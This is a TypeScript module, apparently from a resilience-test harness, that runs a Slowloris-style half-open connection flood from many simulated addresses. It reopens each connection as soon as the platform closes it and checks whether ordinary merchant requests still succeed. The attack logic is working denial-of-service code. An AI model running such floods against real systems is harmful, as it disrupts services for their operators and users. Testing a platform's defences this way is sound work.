import { attackerAddress } from './api'
import { countsText, keepReopening, meanwhile, meanwhileLine, openHeld } from './holding'
import { median, send, sleep, type Target } from './target'

/**
 * Half-open connections from many addresses at once, each opened again as soon as the platform
 * closes it: a thousand addresses with one each, and a few addresses with as many as they may
 * open, while the merchant's address keeps asking for an ordinary page.
 */

export interface HalfOpenForm {
  addresses: number
  /** Connections each address keeps up. */
  each: number
}

export interface HalfOpenOptions {
  forms: HalfOpenForm[]
  /** How long each form is kept up. */
  seconds: number
}

async function halfOpenForm(target: Target, { addresses, each }: HalfOpenForm, seconds: number): Promise<{ held: boolean; lines: string[] }> {
  const deadline = performance.now() + seconds * 1000
  const head = `GET / HTTP/1.1\r\nHost: ${target.hostHeader}\r\nX-Slow: `
  const holding = keepReopening(addresses * each, (index) => openHeld(target, attackerAddress(index % addresses, 20), head), deadline)
  // Time for the connections to open before the merchant's requests begin.
  await sleep(1000)
  const ordinary = await meanwhile(deadline - 500, async () => {
    const answer = await send(target, { path: '/bus/update/checkAndroid', from: '127.0.0.1', timeoutMs: 3000 }).catch((error: Error) => error)
    if (answer instanceof Error) return answer.message
    return answer.status === 200 ? undefined : `HTTP ${answer.status}`
  })
  const reopened = await holding
  const closed = reopened.lifetimes.length
    ? `${reopened.lifetimes.length} closed by the platform, after a median of ${median(reopened.lifetimes).toFixed(1)} s (${countsText(reopened.answers)})`
    : 'none closed by the platform'
  return {
    held: ordinary.answered === ordinary.tries,
    lines: [
      `  ${addresses} addresses × ${each} half-open connections, opened again when closed, for ${seconds} s: ${reopened.opened} opened, ${closed}`,
      meanwhileLine("  ordinary requests from the merchant's address meanwhile", ordinary),
    ],
  }
}

export async function halfOpenAttack(target: Target, options: HalfOpenOptions): Promise<{ held: boolean; lines: string[] }> {
  const lines: string[] = []
  let held = true
  for (const form of options.forms) {
    const outcome = await halfOpenForm(target, form, options.seconds)
    lines.push(...outcome.lines)
    held &&= outcome.held
    // The platform closes what is left of the form before the next one begins.
    await sleep(1000)
  }
  return { held, lines }
}
